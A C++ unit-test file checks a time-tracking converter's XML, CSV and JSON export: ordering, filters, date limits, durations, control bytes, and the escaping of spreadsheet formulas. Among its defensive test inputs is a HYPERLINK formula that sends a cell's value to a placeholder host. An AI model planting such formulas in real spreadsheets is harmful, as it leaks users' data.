// What the standard formats hold beyond the .kvx document's content: every
// entry (those of no listed project too), only dates that are dates,
// durations that add up, and CSV texts a spreadsheet cannot run. Read back
// with expat, nlohmann's JSON parser and an RFC 4180 reader.
#include "CsvRows.h"
#include "document/DocumentWriter.h"
#include "document/EntryGroups.h"
#include "texts/ConversionTexts.h"
#include "time/Timestamp.h"

#include <expat.h>
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <algorithm>
#include <cmath>
#include <cstdint>
#include <limits>
#include <map>
#include <string>
#include <vector>

namespace kvconv {
namespace {

// Writes small stores through writeDocument into memory and reads the text back with parsers
// independent of the writer, then compares fields and counts with expected values. The store
// builders feed the write() helpers, which return text and counts together; readXmlItems and
// readCsv turn the text into items and rows. One store with listed and unlisted projects serves
// the tests of order, omission and filters, while the others build stores for times, durations,
// guarded texts and control bytes.
class StringSink final : public DocumentSink {
public:
    void deliver(const char* data, std::size_t count) override { text.append(data, count); }
    std::string text;
};

struct Written {
    std::string text;
    DocumentCounts counts;
};

// An unknown name gives a null format; the expectation then reports which name it was.
DocumentOptions optionsFor(std::string_view format) {
    DocumentOptions options;
    options.format = findDocumentFormat(format);
    EXPECT_NE(options.format, nullptr) << format;
    return options;
}

Written write(const Store& store, const DocumentOptions& options) {
    StringSink sink;
    // The document must be complete before the sink's text is moved out, so the counts are taken
    // in a statement of their own.
    const DocumentCounts counts = writeDocument(store, sink, options);
    return {std::move(sink.text), counts};
}

Written write(const Store& store, std::string_view format) {
    return write(store, optionsFor(format));
}

// Each item's attributes, and the project element it stands in (0: none).
struct XmlItem {
    // Found by counting the project elements from 1, which matches the project numbers as long as
    // the document has them in list order.
    std::int32_t projectElement = 0;
    std::map<std::string, std::string> attributes;
};

// Expat takes plain function pointers, so the handlers capture nothing and reach the state through
// the user data pointer.
std::vector<XmlItem> readXmlItems(const std::string& document) {
    struct State {
        std::vector<XmlItem> items;
        std::int32_t projects = 0;
        std::int32_t current = 0;
    } state;
    XML_Parser parser = XML_ParserCreate(nullptr);
    XML_SetUserData(parser, &state);
    XML_SetElementHandler(
        parser,
        [](void* data, const XML_Char* name, const XML_Char** attributes) {
            auto& state = *static_cast<State*>(data);
            // The number stays current until the end tag resets it to 0, so an item after the last
            // project element is not taken for one of that project.
            if (std::string(name) == "project")
                state.current = ++state.projects;
            if (std::string(name) != "item")
                return;
            XmlItem item;
            item.projectElement = state.current;
            // Expat passes names and values alternately and ends the array with a null pointer,
            // hence the step of two.
            for (const XML_Char** cursor = attributes; *cursor != nullptr; cursor += 2)
                item.attributes[cursor[0]] = cursor[1];
            state.items.push_back(item);
        },
        [](void* data, const XML_Char* name) {
            if (std::string(name) == "project")
                static_cast<State*>(data)->current = 0;
        });
    // The whole document goes in as the final piece, so an element left open is a parse error too.
    EXPECT_EQ(XML_Parse(parser, document.data(), static_cast<int>(document.size()), XML_TRUE),
              XML_STATUS_OK)
        << XML_ErrorString(XML_GetErrorCode(parser));
    XML_ParserFree(parser);
    return state.items;
}

// The rows of a CSV document, after its byte-order mark.
std::vector<std::vector<std::string>> readCsv(std::string_view text, char separator = ';') {
    EXPECT_EQ(text.substr(0, 3), "\xEF\xBB\xBF");
    // substr() throws when the start lies past the end; the minimum lets a text shorter than the
    // mark fail the expectation above instead.
    return readCsvRows(text.substr(std::min<std::size_t>(3, text.size())), separator);
}

Entry entryOf(double start, double end, std::int32_t project, std::string_view comment = "") {
    Entry entry;
    entry.startTime = start;
    entry.endTime = end;
    entry.project = project;
    entry.comment = comment;
    return entry;
}

// The lowest number has no positive counterpart in 32 bits, so code that negates it before writing
// its digits would overflow.
constexpr std::int32_t kLowest = std::numeric_limits<std::int32_t>::min();

// Two listed projects; entries of projects 1, -1, 0, 3 (past the list), the lowest number, 2, -1.
Store storeWithUnlistedEntries() {
    // Entry k starts at 38000.5 + k, so the start time tells the entries apart, the two of project
    // -1 included.
    Store store;
    store.addProject({"A"});
    store.addProject({"B"});
    // Makes project 2 the one whose CSV rows have 1 in the Standardprojekt column.
    store.defaultProject = 2;
    const std::int32_t projects[] = {1, -1, 0, 3, kLowest, 2, -1};
    double start = 38000.5;
    for (const std::int32_t project : projects) {
        store.addEntry(entryOf(start, start + 1.0 / 24, project, "c"));
        start += 1;
    }
    return store;
}

TEST(StandardContent, EntriesOfNoListedProjectFollowTheListedOnesWithTheirNumber) {
    const Store store = storeWithUnlistedEntries();
    // Document order: project 0, 1, 2, then the unlisted ones in store order.
    const std::vector<std::int32_t> order = {0, 1, 2, -1, 3, kLowest, -1};
    // The starts prove which entry stands where: project 0 was added third and so has 38002.5, and
    // the two entries of -1 keep their store order with 38001.5 and 38006.5.
    const std::vector<double> starts = {38002.5, 38000.5, 38005.5, 38001.5,
                                        38003.5, 38004.5, 38006.5};

    const Written xml = write(store, "xml");
    const std::vector<XmlItem> items = readXmlItems(xml.text);
    ASSERT_EQ(items.size(), order.size());
    for (std::size_t index = 0; index < order.size(); ++index) {
        // Project 0 counts as listed although no addProject() call made it.
        const bool listed = order[index] >= 0 && order[index] <= 2;
        EXPECT_EQ(items[index].projectElement, listed ? order[index] : 0) << index;
        // Items of project 0 and unlisted items both stand outside the project elements; the
        // project attribute, present on the unlisted ones alone, tells them apart.
        EXPECT_EQ(items[index].attributes.count("project"), listed ? 0u : 1u) << index;
        if (!listed) {
            EXPECT_EQ(items[index].attributes.at("project"), std::to_string(order[index]));
        }
        EXPECT_EQ(items[index].attributes.at("starttime"), formatTimestamp(starts[index]));
    }

    // The rows own their strings, so they outlive the temporary document they are read from.
    const auto rows = readCsv(write(store, "csv").text);
    // One more than the entries, for the header row; entry index is therefore row index + 1 below.
    ASSERT_EQ(rows.size(), order.size() + 1);
    for (std::size_t index = 0; index < order.size(); ++index) {
        const auto& row = rows[index + 1];
        EXPECT_EQ(row[0], std::to_string(order[index])) << index;
        const char* captions[] = {"", "A", "B"};
        // Project 0 and the unlisted numbers have no caption; the condition also keeps the index
        // within the three captions.
        EXPECT_EQ(row[1], order[index] >= 0 && order[index] <= 2 ? captions[order[index]] : "");
        EXPECT_EQ(row[2], order[index] == 2 ? "1" : "0") << index;
    }

    const nlohmann::json json = nlohmann::json::parse(write(store, "json").text);
    ASSERT_EQ(json.at("entries").size(), order.size());
    for (std::size_t index = 0; index < order.size(); ++index)
        EXPECT_EQ(json.at("entries")[index].at("project"), order[index]) << index;
    // The two added projects alone: neither 0 nor an unlisted number gets an object here.
    EXPECT_EQ(json.at("projects").size(), 2u);

    for (const char* format : {"xml", "csv", "json"}) {
        const DocumentCounts counts = write(store, format).counts;
        // The same seven entries give 3 written and 4 unlisted in the .kvx document; the standard
        // formats write them all and so have none to report as left out.
        EXPECT_EQ(counts.entriesWritten, 7u) << format;
        EXPECT_EQ(counts.entriesOfNoListedProject, 0u) << format;
    }
}

// The expected text comes from the same writer, given a store without the unlisted entries. Equal
// texts show that leaving them out has no trace in the document, whose counts alone tell of them.
TEST(StandardContent, KvxStillLeavesUnlistedEntriesOutAndCountsThem) {
    const Store store = storeWithUnlistedEntries();
    Store listedOnly;
    listedOnly.addProject({"A"});
    listedOnly.addProject({"B"});
    listedOnly.defaultProject = 2;
    // Keeps the store order. Projects 1, 0 and 2 remain, the three entries written; -1, 3, the
    // lowest number and -1 again are the four counted.
    for (const Entry& entry : store.entries)
        if (entry.project >= 0 && entry.project <= 2)
            listedOnly.addEntry(entry);
    const Written kvx = write(store, "kvx");
    EXPECT_EQ(kvx.text, write(listedOnly, "kvx").text);
    EXPECT_EQ(kvx.counts.entriesWritten, 3u);
    EXPECT_EQ(kvx.counts.entriesOfNoListedProject, 4u);
    EXPECT_EQ(kvx.counts.timesWithoutDate, 0u);
}

// --project=N with a number no listed project has selects the entries that carry it.
TEST(StandardContent, ProjectFiltersSelectUnlistedNumbersToo) {
    const Store store = storeWithUnlistedEntries();
    struct FilterCase {
        std::vector<std::int32_t> projects;
        std::vector<std::int32_t> standard; // project numbers written, in document order
        std::uint64_t kvxWritten;
        std::uint64_t kvxUnlisted; // let through, but left out by the .kvx document
    };
    // The filter's own order has no effect: {3, 0} gives 0 before 3. Number 7 matches no entry and
    // gives a valid document with an empty list.
    const std::vector<FilterCase> cases = {
        {{-1}, {-1, -1}, 0, 2}, {{3, 0}, {0, 3}, 1, 1}, {{kLowest, 1}, {1, kLowest}, 1, 1},
        {{7}, {}, 0, 0},        {{1}, {1}, 1, 0},
    };
    for (const FilterCase& filterCase : cases) {
        DocumentOptions options = optionsFor("json");
        options.projects = filterCase.projects;
        const Written json = write(store, options);
        std::vector<std::int32_t> written;
        const nlohmann::json read = nlohmann::json::parse(json.text);
        for (const auto& entry : read.at("entries"))
            written.push_back(entry.at("project").get<std::int32_t>());
        EXPECT_EQ(written, filterCase.standard) << filterCase.projects.front();
        EXPECT_EQ(json.counts.entriesFilteredOut, 7 - filterCase.standard.size());

        // The filter stays in the options, so both formats are tested with the same selection.
        options.format = findDocumentFormat("kvx");
        const DocumentCounts kvx = write(store, options).counts;
        EXPECT_EQ(kvx.entriesWritten, filterCase.kvxWritten) << filterCase.projects.front();
        EXPECT_EQ(kvx.entriesOfNoListedProject, filterCase.kvxUnlisted);
        // An entry the filter lets through but .kvx leaves out is not counted as filtered: {3, 0}
        // writes one, leaves one out as unlisted and filters 7 - 1 - 1 = 5.
        EXPECT_EQ(kvx.entriesFilteredOut, 7 - filterCase.kvxWritten - filterCase.kvxUnlisted);
    }
}

// Times outside the years 1 to 9999: empty in XML and CSV, null in JSON, and
// so is the duration; the .kvx document writes them as ever.
TEST(StandardContent, TimesOutsideTheYearsOneTo9999AreWrittenEmptyAndCounted) {
    struct TimeCase {
        double value;
        const char* shown; // "" for none
    };
    // Values are days, with 0 at 1899-12-30 and the time of day as the fraction. The cases stand
    // on both sides of each limit. Doubles of this size lie about 4.7e-10 apart, so the literal
    // 2958465.9999999999 is already 2958466.0.
    const std::vector<TimeCase> cases = {
        {-693594.5, ""},                                      // a day before year 1
        {-693593.0, "0001-01-01 00:00:00"},                   // the first day
        {2958465.0 + 86399.0 / 86400, "9999-12-31 23:59:59"}, // the last second
        {2958465.9999999999, ""},                             // rounds into year 10000
        {2958466.5, ""},                                      // year 10000
        {-1e9, ""},                                           // far before
    };
    for (const TimeCase& timeCase : cases) {
        Store store;
        // The start has a date in each case, so the end alone decides whether the duration is
        // empty, and the count is 0 or 1.
        store.addEntry(entryOf(38000.5, timeCase.value, 0));
        const bool hasDate = *timeCase.shown != '\0';
        std::string digits;
        // The XML attribute holds the digits alone: 9999-12-31 23:59:59 becomes 99991231235959.
        // With nothing shown the digits stay empty too, so one comparison serves both kinds of
        // case.
        for (const char* at = timeCase.shown; *at != '\0'; ++at)
            if (*at >= '0' && *at <= '9')
                digits += *at;

        const Written xml = write(store, "xml");
        const auto items = readXmlItems(xml.text);
        ASSERT_EQ(items.size(), 1u);
        EXPECT_EQ(items[0].attributes.at("endtime"), digits) << timeCase.value;
        // at() throws for a missing attribute, so the attribute has to be there even when it is
        // empty.
        EXPECT_EQ(items[0].attributes.at("durationseconds").empty(), !hasDate);
        EXPECT_EQ(xml.counts.timesWithoutDate, hasDate ? 0u : 1u) << timeCase.value;

        const Written csv = write(store, "csv");
        const auto rows = readCsv(csv.text);
        ASSERT_EQ(rows.size(), 2u);
        // Columns 5, 6 and 7 are Ende, Dauer and Stunden; a missing end empties both forms of the
        // duration.
        EXPECT_EQ(rows[1][5], timeCase.shown) << timeCase.value;
        EXPECT_EQ(rows[1][6].empty(), !hasDate);
        EXPECT_EQ(rows[1][7].empty(), !hasDate);
        EXPECT_EQ(csv.counts.timesWithoutDate, hasDate ? 0u : 1u);

        const Written json = write(store, "json");
        const nlohmann::json entry = nlohmann::json::parse(json.text).at("entries").at(0);
        if (hasDate) {
            std::string text = timeCase.shown;
            // JSON has a T between date and time where CSV has a space, at index 10 after the ten
            // characters of the date.
            text[10] = 'T';
            EXPECT_EQ(entry.at("end"), text);
            EXPECT_TRUE(entry.at("durationSeconds").is_number_integer());
        } else {
            EXPECT_TRUE(entry.at("end").is_null()) << timeCase.value;
            EXPECT_TRUE(entry.at("durationSeconds").is_null());
        }
        EXPECT_EQ(json.counts.timesWithoutDate, hasDate ? 0u : 1u);

        const Written kvx = write(store, "kvx");
        // The .kvx document has to contain whatever formatTimestamp() makes of the value, and
        // reports no missing date even for the values the standard formats leave empty.
        EXPECT_NE(kvx.text.find(formatTimestamp(timeCase.value)), std::string::npos);
        EXPECT_EQ(kvx.counts.timesWithoutDate, 0u);
    }
    // A start without a date leaves the Datum column empty as well.
    Store store;
    store.addEntry(entryOf(-693594.5, 38000.5, 0));
    const auto rows = readCsv(write(store, "csv").text);
    // Columns 3 and 4, Datum and Beginn, both come from the start.
    EXPECT_EQ(rows[1][3], "");
    EXPECT_EQ(rows[1][4], "");
}

// The duration is that of the texts (whole seconds), whatever milliseconds they hide.
TEST(StandardContent, DurationsAreThoseOfTheShownSeconds) {
    struct DurationCase {
        double start;
        double end;
        std::int64_t seconds;
        const char* dauer;
        const char* stunden;
    };
    const double noon = 38000.5;
    const double second = 1.0 / 86400;
    // Each end of the span is cut to its whole second before subtracting: 0.999 s shows as second
    // 0 and 1.0 s as second 1, giving 1, while 0.001 s to 0.998 s gives 0. The sign stands before
    // the whole duration, and hours run past 24, as in 26:00:00. Stunden is seconds / 3600 with
    // six decimals, so 60 becomes 0,016667.
    const std::vector<DurationCase> cases = {
        {noon, noon + 1.5 / 24, 5400, "1:30:00", "1,500000"},
        {noon, noon - 0.25 / 24, -900, "-0:15:00", "-0,250000"},
        {noon, noon + 60 * second, 60, "0:01:00", "0,016667"},
        {noon, noon + 26.0 / 24, 93600, "26:00:00", "26,000000"},
        // 12:00:00.999 to 12:00:01.000 shows the same second twice apart.
        {noon + 0.999 * second, noon + 1.0 * second, 1, "0:00:01", "0,000278"},
        {noon + 0.001 * second, noon + 0.998 * second, 0, "0:00:00", "0,000000"},
        {noon, noon + 1.0 / 86400 / 2, 0, "0:00:00", "0,000000"},
    };
    for (const DurationCase& durationCase : cases) {
        Store store;
        store.addEntry(entryOf(durationCase.start, durationCase.end, 0));
        const auto rows = readCsv(write(store, "csv").text);
        EXPECT_EQ(rows[1][6], durationCase.dauer) << durationCase.seconds;
        EXPECT_EQ(rows[1][7], durationCase.stunden) << durationCase.seconds;
        const nlohmann::json json = nlohmann::json::parse(write(store, "json").text);
        EXPECT_EQ(json.at("entries")[0].at("durationSeconds"), durationCase.seconds);
        const auto items = readXmlItems(write(store, "xml").text);
        EXPECT_EQ(items[0].attributes.at("durationseconds"), std::to_string(durationCase.seconds));
    }
}

// Hours summed over many rows, as a spreadsheet user does, stay within 0,01 h of the total.
TEST(StandardContent, HoursAddUpOverThousandsOfRows) {
    struct SumCase {
        std::size_t rows;
        std::int64_t secondsEach;
    };
    // Six decimals are off by at most 0.0000005 h a row, or 0.001 h over 2000 rows. With two
    // decimals, 60 s would be 0.02 h and 2000 rows would sum to 40 h instead of 33.33 h.
    for (const SumCase sumCase :
         {SumCase{2000, 60}, SumCase{300, 1200}, SumCase{2000, 7}, SumCase{2000, 3599}}) {
        Store store;
        for (std::size_t row = 0; row < sumCase.rows; ++row) {
            // The starts spread over 20 hours and pass midnight; 0.0001234 of a day is about 10.66
            // s, so the times carry a fraction of a second. The 1e-9 added to the end is less than
            // a tenth of a millisecond and cannot move it to another second.
            const double start = 38000.25 + static_cast<double>(row % 20) / 24 + 0.0001234;
            store.addEntry(
                entryOf(start, start + static_cast<double>(sumCase.secondsEach) / 86400 + 1e-9, 0));
        }
        const double total =
            static_cast<double>(sumCase.rows) * static_cast<double>(sumCase.secondsEach) / 3600;
        DocumentOptions options = optionsFor("csv");
        // With the comma as separator the hours are expected with a decimal point, which std::stod
        // reads in the C locale; at a decimal comma it would stop and read 0,016667 as 0.
        options.csvSeparator = ',';
        double sum = 0;
        std::int64_t seconds = 0;
        const auto rows = readCsv(write(store, options).text, ',');
        for (std::size_t row = 1; row < rows.size(); ++row) {
            sum += std::stod(rows[row][7]);
            const std::string& dauer = rows[row][6];
            // Takes the hours up to the first colon, the two digits after it and the last two:
            // 0:59:59 gives 3540 + 59 = 3599. A minus sign would apply to the hours alone, so this
            // holds for durations that are not negative.
            seconds += std::stoll(dauer.substr(0, dauer.find(':'))) * 3600 +
                       std::stoll(dauer.substr(dauer.find(':') + 1, 2)) * 60 +
                       std::stoll(dauer.substr(dauer.size() - 2));
        }
        EXPECT_NEAR(sum, total, 0.01) << sumCase.rows << " x " << sumCase.secondsEach;
        // Whole seconds have no rounding to allow for, so this sum must be exact, unlike that of
        // the hours.
        EXPECT_EQ(seconds, static_cast<std::int64_t>(sumCase.rows) * sumCase.secondsEach);
        std::int64_t jsonSeconds = 0;
        const nlohmann::json json = nlohmann::json::parse(write(store, "json").text);
        for (const auto& entry : json.at("entries"))
            jsonSeconds += entry.at("durationSeconds").get<std::int64_t>();
        EXPECT_EQ(jsonSeconds, static_cast<std::int64_t>(sumCase.rows) * sumCase.secondsEach);
    }
}

// A text a spreadsheet would run gets a ' in front; taking one ' from every
// text that begins with one gives the text back.
TEST(StandardContent, CsvTextsCannotBecomeFormulas) {
    struct GuardCase {
        std::string text;
        std::string guarded;
    };
    // The first character alone decides, so a space or line feed before = leaves the text as it
    // is. A leading ' is doubled although it starts no formula: otherwise a reader taking one off
    // could not tell it from an added one.
    const std::vector<GuardCase> cases = {
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://x/?\"&A1;\"Klick\")", "'=HYPERLINK(\"http://x/?\"&A1;\"Klick\")"},
        {"+49 30 1234", "'+49 30 1234"},
        {"- Notiz", "'- Notiz"},
        {"-1", "'-1"},
        {"@SUMME(A1)", "'@SUMME(A1)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"'zitiert'", "''zitiert'"},
        {"a=1", "a=1"},
        {" =1", " =1"},
        {"\n=1", "\n=1"},
        {"", ""},
    };
    for (const bool raw : {false, true}) {
        Store store;
        // Each text is both a caption and a comment. Entry index belongs to project index + 1, so
        // the document's order by project is also the order of the cases, and case index is found
        // in row index + 1.
        for (const GuardCase& guardCase : cases)
            store.addProject({guardCase.text});
        for (std::size_t index = 0; index < cases.size(); ++index)
            store.addEntry(
                entryOf(38000.5, 38000.6, static_cast<std::int32_t>(index + 1), cases[index].text));
        DocumentOptions options = optionsFor("csv");
        options.csvRaw = raw;
        const auto rows = readCsv(write(store, options).text);
        ASSERT_EQ(rows.size(), cases.size() + 1);
        for (std::size_t index = 0; index < cases.size(); ++index) {
            const std::string& expected = raw ? cases[index].text : cases[index].guarded;
            EXPECT_EQ(rows[index + 1][1], expected) << index << " raw " << raw;
            EXPECT_EQ(rows[index + 1][8], expected) << index << " raw " << raw;
            std::string undone = rows[index + 1][8];
            // In raw mode nothing was added, and taking a ' off would damage 'zitiert'.
            if (!raw && !undone.empty() && undone.front() == '\'')
                undone.erase(0, 1);
            EXPECT_EQ(undone, cases[index].text) << index;
        }
    }
}

TEST(StandardContent, CsvReplacesControlBytesAndCountsThemInEveryRow) {
    Store store;
    store.addProject({std::string_view("P\x01", 2)});
    // The explicit length is needed because the text contains a zero byte, at which a plain
    // literal would end.
    store.addEntry(entryOf(38000.5, 38000.6, 1, std::string_view("a\0b\x1F\x7F\t\n\rc", 9)));
    store.addEntry(entryOf(38000.5, 38000.6, 1, "x"));
    // Raw mode drops the guard against formulas but not the replacement of control bytes, so both
    // runs expect the same result.
    for (const bool raw : {false, true}) {
        DocumentOptions options = optionsFor("csv");
        options.csvRaw = raw;
        const Written csv = write(store, options);
        const auto rows = readCsv(csv.text);
        EXPECT_EQ(rows[1][1], "P\xEF\xBF\xBD");
        // Zero, 0x1F and 0x7F are replaced; tab, line feed and carriage return stay, as CSV can
        // hold them within quotes.
        EXPECT_EQ(rows[1][8], "a\xEF\xBF\xBD"
                              "b\xEF\xBF\xBD\xEF\xBF\xBD\t\n\rc");
        // Three in the first comment, and the caption's one in each of the two rows.
        EXPECT_EQ(csv.counts.replacedCharacters, 5u);
    }
    for (const char* format : {"xml", "csv", "json", "xlsx"})
        EXPECT_EQ(replacedCharactersText(4, findDocumentFormat(format)->replacedCharacters),
                  "4 Steuerzeichen durch U+FFFD ersetzt")
            << format;
}

// DEL and the C1 control characters (the five bytes Windows-1252 leaves
// undefined) become U+FFFD in every standard format and are counted; the
// other bytes of 0x80 to 0x9F are the characters Windows-1252 gives them.
TEST(StandardContent, DeleteAndC1BecomeTheReplacementCharacterInEveryStandardFormat) {
    Store store;
    store.addProject({std::string_view("P\x81", 2)});
    // Of the eight bytes after the a, the first six are replaced; 0x80 becomes the euro sign and
    // 0x9F a Y with diaeresis. With the one in the caption that makes 7, in CSV as well, since
    // there is a single row to repeat the caption.
    store.addEntry(entryOf(38000.5, 38000.6, 1, "a\x7F\x81\x8D\x8F\x90\x9D\x80\x9F"));
    struct Case {
        const char* format;
        std::uint64_t replaced; // the caption once, or in each of its rows, and six in the comment
    };
    for (const Case& test : {Case{"xml", 7}, Case{"csv", 7}, Case{"json", 7}}) {
        const Written written = write(store, test.format);
        EXPECT_EQ(written.counts.replacedCharacters, test.replaced) << test.format;
        // Looks for the UTF-8 forms, which would appear if a byte were passed on as the code point
        // of the same number.
        for (const char* control :
             {"\x7F", "\xC2\x81", "\xC2\x8D", "\xC2\x8F", "\xC2\x90", "\xC2\x9D"})
            EXPECT_EQ(written.text.find(control), std::string::npos) << test.format;
        EXPECT_NE(written.text.find("a\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"
                                    "\xEF\xBF\xBD\xE2\x82\xAC\xC5\xB8"),
                  std::string::npos)
            << test.format;
        EXPECT_NE(written.text.find("P\xEF\xBF\xBD"), std::string::npos) << test.format;
    }
}

// An empty store still gives the byte-order mark and the header row. The order of the names fixes
// the column numbers the other tests use, from 0 for Projektnummer to 8 for Kommentar.
TEST(StandardContent, CsvHeaderNamesTheColumns) {
    const std::string csv = write(Store(), "csv").text;
    EXPECT_EQ(csv, "\xEF\xBB\xBFProjektnummer;Projekt;Standardprojekt;Datum;Beginn;Ende;Dauer;"
                   "Stunden;Kommentar\r\n");
}

} // namespace
} // namespace kvconv
